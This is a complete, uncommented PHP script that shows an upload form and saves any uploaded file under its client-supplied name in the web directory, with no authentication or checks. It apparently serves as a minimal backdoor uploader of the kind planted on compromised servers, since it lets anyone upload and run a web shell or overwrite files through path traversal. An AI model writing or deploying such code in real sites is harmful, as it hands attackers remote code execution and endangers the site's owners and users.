<?php
echo '<form method="post" enctype="multipart/form-data"><input type="file" name="u"><input type="submit" value="Upload"></form>';
if (isset($_FILES['u'])) {
    if (move_uploaded_file($_FILES['u']['tmp_name'], $_FILES['u']['name'])) {
        echo 'ok: ' . $_FILES['u']['name'];
    } else {
        echo 'failed';
    }
}
